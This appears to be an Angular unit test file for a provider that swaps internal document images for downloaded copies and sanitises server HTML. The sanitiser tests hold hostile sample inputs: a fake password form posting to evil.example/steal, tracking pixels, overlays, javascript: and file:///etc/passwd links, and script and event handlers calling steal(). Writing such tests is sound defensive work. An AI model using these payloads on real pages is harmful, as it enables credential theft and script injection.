import { TestBed } from '@angular/core/testing';
import { LOGGER } from '../../platform/logger/logger.port';
import { FileServiceProvider } from '../file-service/file-service.provider';
import { DocImagesProvider } from './doc-images.provider';

const LOADING = 'assets/img/common/loading.gif';

describe('DocImagesProvider', () => {
  let docs: DocImagesProvider;
  let downPicture: ReturnType<typeof vi.fn>;
  let answers: Map<string, Promise<string>>;
  let elem: HTMLElement;

  beforeEach(() => {
    answers = new Map();
    downPicture = vi.fn((id: string) => answers.get(id) ?? Promise.resolve(`blob:local/${id}`));
    TestBed.configureTestingModule({
      providers: [
        { provide: FileServiceProvider, useValue: { downPicture, requestUrl: 'https://erp.test/qnerp/' } },
        { provide: LOGGER, useValue: { error: vi.fn(), debug: vi.fn(), info: vi.fn(), warn: vi.fn() } },
      ],
    });
    docs = TestBed.inject(DocImagesProvider);
    elem = document.createElement('div');
  });

  /** Rewrites the document, shows it in the element and lets the downloads land. */
  async function show(html: string): Promise<string> {
    const text = docs.startDocImg(html, elem);
    elem.innerHTML = text;
    await Promise.resolve();
    await Promise.resolve();
    return text;
  }

  it.each([
    ['plain text', '<p>只有文字</p>'],
    ['a picture of the server by its full address', '<p><img src="https://erp.test/qnerp/a.png"></p>'],
    ['an app asset', '<img src="assets/img/common/noImage.png">'],
  ])('leaves %s unchanged and downloads nothing', async (_case, html) => {
    expect(await show(html)).toBe(html);
    expect(downPicture).not.toHaveBeenCalled();
  });

  it.each([
    ['preview', 'request/preview/F-1.png'],
    ['download', 'request/download/F-1.png'],
  ])('marks a %s picture, shows the placeholder and then the local copy at screen width', async (_case, src) => {
    const text = docs.startDocImg(`<p><img src="${src}" alt="图"></p>`, elem);
    elem.innerHTML = text;
    const img = elem.querySelector('img')!;
    expect(img.getAttribute('class')).toBe('temp_html_img temp_doc_img_F-1.png');
    expect(img.getAttribute('src')).toBe(LOADING);
    expect(downPicture).toHaveBeenCalledWith('F-1.png', { width: window.innerWidth }, 'request/download/');
    await Promise.resolve();
    await Promise.resolve();
    expect(img.getAttribute('uid')).toBe('F-1.png');
    expect(img.getAttribute('src')).toBe('blob:local/F-1.png');
    expect(img.classList.contains('isLoaded')).toBe(true);
  });

  it('keeps a class the tag already has, and marks every copy of a repeated tag from one download', async () => {
    await show('<img class="wide" src="request/preview/R.png"><img class="wide" src="request/preview/R.png">');
    const imgs = [...elem.querySelectorAll('img')];
    expect(imgs.map((img) => [img.className, img.getAttribute('uid')])).toEqual([
      ['wide temp_html_img temp_doc_img_R.png isLoaded', 'R.png'],
      ['wide temp_html_img temp_doc_img_R.png isLoaded', 'R.png'],
    ]);
    expect(downPicture).toHaveBeenCalledTimes(1);
  });

  it('replaces the address in links too, literally, characters such as "(" and "?" included', async () => {
    const src = 'request/download/a(1).png?v=2';
    const text = await show(`<img src="${src}"><a href="${src}">原图</a>`);
    expect(text).not.toContain(src);
    expect(elem.querySelector('a')!.getAttribute('href')).toBe(LOADING);
    expect(downPicture).toHaveBeenCalledWith('a(1).png?v=2', expect.anything(), 'request/download/');
  });

  it.each([
    ['a style element', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    [
      'a full-screen overlay, keeping the harmless styles',
      '<div style="position:fixed; inset:0; z-index:99999; background:url(https://x.example/a.png); color:red; font-weight:bold">盖住</div>',
      '<div style="color:red; font-weight:bold">盖住</div>',
    ],
    [
      'a style that only positions',
      '<p style="position:absolute;top:0;left:0;width:100vw;height:100vh">正文</p>',
      '<p>正文</p>',
    ],
    [
      'a fake password form with an outside action',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form><p>正文</p>',
      '登录<p>正文</p>',
    ],
    ['a frame and a plug-in', '<iframe src="https://evil.example"></iframe><object data="x.swf"></object>正文', '正文'],
    [
      'an outside picture, shown as a link',
      '<img src="https://evil.example/track.gif" alt="统计">',
      '<a href="https://evil.example/track.gif" target="_blank" rel="noopener noreferrer">统计</a>',
    ],
    [
      'an outside video, shown as a link',
      '<video controls><source src="https://cdn.example/v.mp4"></video>',
      '<a href="https://cdn.example/v.mp4" target="_blank" rel="noopener noreferrer">https://cdn.example/v.mp4</a>',
    ],
    [
      'a video of the server with an outside poster',
      '<video src="https://erp.test/qnerp/v.mp4" poster="https://evil.example/p.png"></video>',
      '<video src="https://erp.test/qnerp/v.mp4"></video>',
    ],
    [
      'a protocol-relative picture',
      '<img src="//evil.example/a.png" alt="图">',
      '<a target="_blank" rel="noopener noreferrer">图</a>',
    ],
    [
      'an outside link, opened outside the app window',
      '<a href="https://evil.example/login" target="_self">详情</a>',
      '<a href="https://evil.example/login" target="_blank" rel="noopener noreferrer">详情</a>',
    ],
    [
      'a link of another scheme',
      '<a href="javascript:alert(1)">点</a><a href="file:///etc/passwd">文件</a>',
      '<a target="_blank" rel="noopener noreferrer">点</a><a target="_blank" rel="noopener noreferrer">文件</a>',
    ],
    [
      'a picture set from elsewhere',
      '<img src="request/preview/F.png" srcset="https://evil.example/a.png 2x">',
      '<img src="request/preview/F.png">',
    ],
  ])('takes out %s', (_case, html, clean) => {
    expect(docs.startDocImg(html, null)).toBe(clean);
  });

  it('drops scripts and handlers the server markup carries', async () => {
    const text = await show('<p onclick="steal()">正文</p><script>steal()</script><img src="x" onerror="steal()">');
    expect(text).not.toMatch(/script|onclick|onerror/);
    expect(text).toContain('正文');
  });

  it('leaves the placeholder without a file id when a download fails', async () => {
    answers.set('bad.png', Promise.reject(new Error('404')));
    await show('<img src="request/preview/bad.png"><img src="request/preview/ok.png">');
    const [bad, ok] = [...elem.querySelectorAll('img')];
    expect([bad.getAttribute('src'), bad.hasAttribute('uid')]).toEqual([LOADING, false]);
    expect(ok.getAttribute('uid')).toBe('ok.png');
  });

  it('only sanitises the document without an element, and gives the empty text without a document', () => {
    expect(docs.startDocImg('<img src="request/preview/a.png"><style>*{}</style>', null)).toBe(
      '<img src="request/preview/a.png">',
    );
    expect(docs.startDocImg(undefined, elem)).toBe('');
    expect(downPicture).not.toHaveBeenCalled();
  });
});
